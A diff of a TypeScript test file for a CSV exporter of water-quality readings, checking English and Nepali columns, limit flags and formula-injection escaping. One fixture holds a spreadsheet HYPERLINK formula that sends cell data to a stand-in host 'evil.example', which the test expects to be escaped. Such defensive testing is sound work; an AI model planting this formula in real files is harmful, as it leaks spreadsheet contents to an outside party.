@@ -156,11 +156,11 @@ describe('readingsCsv', () => {
 
   it('writes the plain columns, the readings of a mixed export and the flags', () => {
     const [header, ...rows] = parsed(readingsCsv(read(clearWater, wellPump, repair), english));
-    const column = (name: string) => header?.indexOf(name) ?? -1;
-    expect(header?.slice(0, csvHeadersEn.length)).toEqual([...csvHeadersEn]);
-    expect(header?.at(-1)).toBe('Readings outside the limit');
+    const column = (name: string) => header.indexOf(name);
+    expect(header.slice(0, csvHeadersEn.length)).toEqual([...csvHeadersEn]);
+    expect(header.at(-1)).toBe('Readings outside the limit');
     const [cr, wp, pipe] = rows;
-    expect(cr?.slice(0, csvHeadersEn.length)).toEqual([
+    expect(cr.slice(0, csvHeadersEn.length)).toEqual([
       '41',
       '2026-12-20 07:05:09',
       '2083-09-05',
@@ -175,20 +175,20 @@ describe('readingsCsv', () => {
       '85.324000',
     ]);
     // As stored, as text; a cell a spreadsheet would read as a formula or a sum gets the apostrophe.
-    expect(cr?.[column('Turbidity(NTU)')]).toBe('12.0');
-    expect(cr?.[column('pH')]).toBe('7.20');
-    expect(cr?.[column('Water level(m)')]).toBe("'-0.5");
-    expect(cr?.[column('Voltage(V)')]).toBe('');
-    expect(wp?.[column('Colour')]).toBe(`'=HYPERLINK("http://evil.example/?x="&A1,"Open")`);
-    expect(wp?.[column('Turbidity(NTU)')]).toBe('');
-    expect(cr?.at(-1)).toBe(
+    expect(cr[column('Turbidity(NTU)')]).toBe('12.0');
+    expect(cr[column('pH')]).toBe('7.20');
+    expect(cr[column('Water level(m)')]).toBe("'-0.5");
+    expect(cr[column('Voltage(V)')]).toBe('');
+    expect(wp[column('Colour')]).toBe(`'=HYPERLINK("http://evil.example/?x="&A1,"Open")`);
+    expect(wp[column('Turbidity(NTU)')]).toBe('');
+    expect(cr.at(-1)).toBe(
       'Turbidity(NTU) 12.0 (Limit: ≤ 5 NTU, National Drinking Water Quality Standards 2062)',
     );
-    expect(wp?.at(-1)).toBe('Voltage(V) 230 (Limit: 200–220, operating range set by the manager)');
-    expect(pipe?.slice(csvHeadersEn.length)).toEqual(
-      header?.slice(csvHeadersEn.length).map(() => ''),
+    expect(wp.at(-1)).toBe('Voltage(V) 230 (Limit: 200–220, operating range set by the manager)');
+    expect(pipe.slice(csvHeadersEn.length)).toEqual(
+      header.slice(csvHeadersEn.length).map(() => ''),
     );
-    for (const row of rows) expect(row).toHaveLength(header?.length ?? 0);
+    for (const row of rows) expect(row).toHaveLength(header.length);
   });
 
   it('writes the export in Nepali', () => {
@@ -200,15 +200,13 @@ describe('readingsCsv', () => {
       operatingRangeSource: ne.operatingRangeSource,
     });
     const [header, cr] = parsed(text);
-    expect(header?.slice(csvHeadersNe.length, csvHeadersNe.length + 2)).toEqual([
+    expect(header.slice(csvHeadersNe.length, csvHeadersNe.length + 2)).toEqual([
       'धमिलोपना(NTU)',
       'पि.एच',
     ]);
-    expect(header?.at(-1)).toBe(ne.readingsOutsideLimit);
-    expect(cr?.slice(5, 8)).toEqual(['सफा पानी ट्याङ्की', 'दैनिक', 'पेन्डिङ']);
-    expect(cr?.at(-1)).toBe(
-      'धमिलोपना(NTU) 12.0 (सीमा: ≤ 5 NTU, राष्ट्रिय खानेपानी गुणस्तर मापदण्ड २०६२)',
-    );
+    expect(header.at(-1)).toBe(ne.readingsOutsideLimit);
+    expect(cr.slice(5, 8)).toEqual(['सफा पानी ट्याङ्की', 'दैनिक', 'पेन्डिङ']);
+    expect(cr.at(-1)).toBe('धमिलोपना(NTU) 12.0 (सीमा: ≤ 5 NTU, राष्ट्रिय खानेपानी गुणस्तर मापदण्ड २०६२)');
   });
 
   it('writes several flags of one record apart', () => {
@@ -220,7 +218,7 @@ describe('readingsCsv', () => {
       ],
     });
     const [, row] = parsed(readingsCsv(read(twice), english));
-    expect(row?.at(-1)).toBe(
+    expect(row.at(-1)).toBe(
       'Turbidity(NTU) 12 (Limit: ≤ 5 NTU, National Drinking Water Quality Standards 2062); ' +
         'pH 9.1 (Limit: 6.5–8.5, National Drinking Water Quality Standards 2062)',
     );
